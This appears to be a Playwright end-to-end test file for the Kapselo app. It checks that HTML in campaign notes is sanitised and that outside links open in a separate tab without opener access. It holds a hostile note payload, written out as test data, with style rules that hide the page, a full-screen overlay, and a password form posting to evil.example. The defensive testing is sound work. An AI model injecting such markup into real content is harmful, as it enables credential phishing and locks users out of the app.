import path from 'node:path';
import SQLite from 'better-sqlite3';
import { expect, test } from './support/test.js';
import { addPlayer, currentScreen, launchWithPlayer } from './support/app.js';
import { E2E_DATA_DIR } from './support/env.js';
import { callAction, signInOverWire } from './support/wire.js';

// What an operator (or someone who got at the operator's tools) could write into a campaign note to
// blank the app after sign-in, lay a box over it, or ask for the password in a form of its own.
const HOSTILE_NOTE =
  '<style>ion-app, body { display:none !important }</style>' +
  '<link rel="stylesheet" href="data:text/css,body%7Bdisplay:none%7D">' +
  '<form action="https://evil.example/"><input name="pw" placeholder="Passwort"><button>Senden</button></form>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Überdeckt</div>' +
  '<p><b>Sommer</b>-Challenge: <a href="https://kapselo.example/">mehr</a></p>';

test('a campaign note with a style sheet, a form and a box over the page shows only its text, and the app stays usable', async ({ page, request }) => {
  const suffix = Date.now().toString(36);
  // "Note" and the present eight-character suffix make exactly twelve characters, so the cut only
  // takes effect should the suffix grow.
  const name = `Note${suffix}`.slice(0, 12);
  const id = await addPlayer(name, 'note-pass-1', `${name.toLowerCase()}@example.test`);
  const player = await signInOverWire(request, name, 'note-pass-1');
  // Asking the service for the campaign makes sure that the row changed below is the one the app
  // will show.
  const { campaignId } = (await callAction(request, 'getActualCampaign', {}, player.token)) as { campaignId: number };
  const db = new SQLite(path.join(E2E_DATA_DIR, 'kapselo.sqlite'));
  // If the row is missing, get returns undefined and the destructuring throws here, before
  // anything has been changed.
  const { note_text: before } = db.prepare('select note_text from campaigns where id = ?').get(campaignId) as { note_text: string };
  db.prepare('update campaigns set note_text = ? where id = ?').run(HOSTILE_NOTE, campaignId);
  try {
    await launchWithPlayer(page, { userName: name, password: 'note-pass-1', userId: id });
    await expect.poll(() => currentScreen(page)).toBe('currentgames');
    const notice = page.locator('ion-modal.campaign-popup');
    await expect(notice).toBeVisible();
    const text = notice.locator('.campaign-text');
    await expect(text.locator('b')).toHaveText('Sommer');
    await expect(text.locator('a')).toHaveAttribute('href', 'https://kapselo.example/');
    // count() reads once without waiting. The checks on the bold text and the link come first, so
    // the note is known to be rendered by now.
    expect(await text.locator('style, link, form, input, button, [style]').count()).toBe(0);
    await expect(text).toContainText('Überdeckt');
    // The app is still shown and takes clicks.
    await expect(page.locator('ion-app')).toBeVisible();
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    // Playwright clicks only when the button itself would receive the event. A box still lying
    // over the page would make this time out.
    await notice.getByRole('button', { name: 'Schließen' }).click();
    await expect(notice).toBeHidden();
    await expect(page.locator('#currentgames')).toBeVisible();
  } finally {
    // Runs after a failed expectation too, and before the connection is closed, since a closed one
    // could not write the text back.
    db.prepare('update campaigns set note_text = ? where id = ?').run(before, campaignId);
    db.close();
  }
});

test('a web link in a campaign note opens in a tab of its own, and the app stays where it was', async ({ page, context, request }) => {
  const suffix = Date.now().toString(36);
  const name = `Link${suffix}`.slice(0, 12);
  const id = await addPlayer(name, 'link-pass-1', `${name.toLowerCase()}@example.test`);
  const player = await signInOverWire(request, name, 'link-pass-1');
  const { campaignId } = (await callAction(request, 'getActualCampaign', {}, player.token)) as { campaignId: number };
  const db = new SQLite(path.join(E2E_DATA_DIR, 'kapselo.sqlite'));
  const { note_text: before } = db.prepare('select note_text from campaigns where id = ?').get(campaignId) as { note_text: string };
  db.prepare('update campaigns set note_text = ? where id = ?').run('<p>Alles zur Aktion: <a href="https://apotheke.example/aktion">hier</a></p>', campaignId);
  // The page outside is not the test's business: an answer of its own keeps the test off the network.
  await context.route('https://apotheke.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>Aktion</p>' }));
  try {
    await launchWithPlayer(page, { userName: name, password: 'link-pass-1', userId: id });
    await expect.poll(() => currentScreen(page)).toBe('currentgames');
    const appAddress = page.url();
    const link = page.locator('ion-modal.campaign-popup .campaign-text a');
    await expect(link).toHaveAttribute('rel', /noopener/);
    const [outside] = await Promise.all([context.waitForEvent('page'), link.click()]);
    await outside.waitForLoadState();
    expect(outside.url()).toBe('https://apotheke.example/aktion');
    // The tab outside has no handle on the app's window.
    expect(await outside.evaluate(() => window.opener === null)).toBe(true);
    expect(page.url()).toBe(appAddress);
    expect(await currentScreen(page)).toBe('currentgames');
    await expect(page.locator('ion-modal.campaign-popup')).toBeVisible();
    await outside.close();
  } finally {
    db.prepare('update campaigns set note_text = ? where id = ?').run(before, campaignId);
    db.close();
  }
});
